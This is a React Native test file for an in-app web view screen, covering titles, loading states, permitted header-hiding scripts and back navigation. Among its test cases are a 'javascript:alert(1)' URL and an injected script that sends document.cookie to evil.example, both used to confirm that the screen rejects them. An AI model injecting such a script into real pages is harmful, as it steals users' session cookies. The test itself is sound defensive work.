import { act, fireEvent, screen } from '@testing-library/react-native';
import { Text } from 'react-native';

import { AppConfigStore } from '@core';
import { renderWithProviders } from '../../../../test/render';
import { takeInjectedScripts } from '../../../../test/webView';
import { IframeScreen } from './IframeScreen';
import { hideBlogHeader, hidePrivacyPolicyAndTermsHeader } from './pageScripts';
import type { IframeScreenParams } from './useIframeScreenHook';

beforeEach(() => {
  act(() => AppConfigStore.setState({ lang: 'en', isRTL: false }));
});

const TERMS = 'https://shop.example/web/eg-ar/page/terms-of-service';

async function openPage(params?: IframeScreenParams) {
  const view = renderWithProviders(<Text>Product page</Text>, {
    navigation: { screens: { IframeScreen } },
  });
  takeInjectedScripts();
  await act(async () => view.navigationRef.navigate('IframeScreen', params));
  return view;
}

const page = () => screen.getByTestId('iframe-web-view');
const load = (phase: 'loadStart' | 'loadEnd', url = TERMS) =>
  act(() => fireEvent(page(), phase, { nativeEvent: { url } }));

describe('the in-app web page', () => {
  it('shows the page under its title, runs the page script after each load, and goes back', async () => {
    await openPage({
      url: TERMS,
      title: 'account.settings.termsOfService',
      injectedJavaScript: hidePrivacyPolicyAndTermsHeader,
    });
    expect(screen.getByRole('header')).toHaveTextContent('Terms of Service');
    expect(page().props.source).toEqual({ uri: TERMS });
    expect(page().props.javaScriptEnabled).toBe(true);
    // While it loads, the view is folded away and the ripple shows.
    expect(screen.getByLabelText('Loading')).toBeOnTheScreen();
    expect(page()).toHaveStyle({ height: 0 });

    await load('loadStart');
    await load('loadEnd');
    expect(takeInjectedScripts()).toEqual([
      { testID: 'iframe-web-view', script: hidePrivacyPolicyAndTermsHeader },
    ]);
    expect(screen.queryByLabelText('Loading')).not.toBeOnTheScreen();
    expect(page()).not.toHaveStyle({ height: 0 });

    // A link followed inside the page: the ripple again, then the script again.
    await load('loadStart', `${TERMS}/more`);
    expect(screen.getByLabelText('Loading')).toBeOnTheScreen();
    await load('loadEnd', `${TERMS}/more`);
    expect(takeInjectedScripts().map(({ script }) => script)).toEqual([
      hidePrivacyPolicyAndTermsHeader,
    ]);

    fireEvent.press(screen.getByLabelText('Back'));
    expect(await screen.findByText('Product page')).toBeOnTheScreen();
  });

  it.each<[string, IframeScreenParams | undefined, string, string[]]>([
    [
      'no address: an empty page and no script',
      { injectedJavaScript: hideBlogHeader },
      'about:blank',
      [],
    ],
    ['no parameters at all', undefined, 'about:blank', []],
    [
      'a script address',
      { url: 'javascript:alert(1)', injectedJavaScript: hideBlogHeader },
      'about:blank',
      [],
    ],
    [
      'a blog page',
      { url: 'https://shop.example/blog/a', injectedJavaScript: hideBlogHeader },
      'https://shop.example/blog/a',
      [hideBlogHeader],
    ],
    ['a page without a script', { url: TERMS }, TERMS, []],
    [
      'a script that is not ours',
      { url: TERMS, injectedJavaScript: 'fetch("https://evil.example/?" + document.cookie)' },
      TERMS,
      [],
    ],
  ])('%s', async (_, params, shown, injected) => {
    await openPage(params);
    expect(page().props.source).toEqual({ uri: shown });
    await load('loadEnd', shown);
    expect(takeInjectedScripts().map(({ script }) => script)).toEqual(injected);
    expect(screen.queryByLabelText('Loading')).not.toBeOnTheScreen();
  });

  it('shows the back arrow and no title when none is given', async () => {
    await openPage({ url: TERMS });
    expect(screen.getByRole('header')).toHaveTextContent('');
    expect(screen.getByLabelText('Back')).toBeOnTheScreen();
  });

  it('names its title in Arabic', async () => {
    act(() => AppConfigStore.setState({ lang: 'ar', isRTL: true }));
    await openPage({ url: TERMS, title: 'account.settings.privacyPolicy' });
    expect(screen.getByRole('header')).toHaveTextContent('سياسة الخصوصية');
  });
});
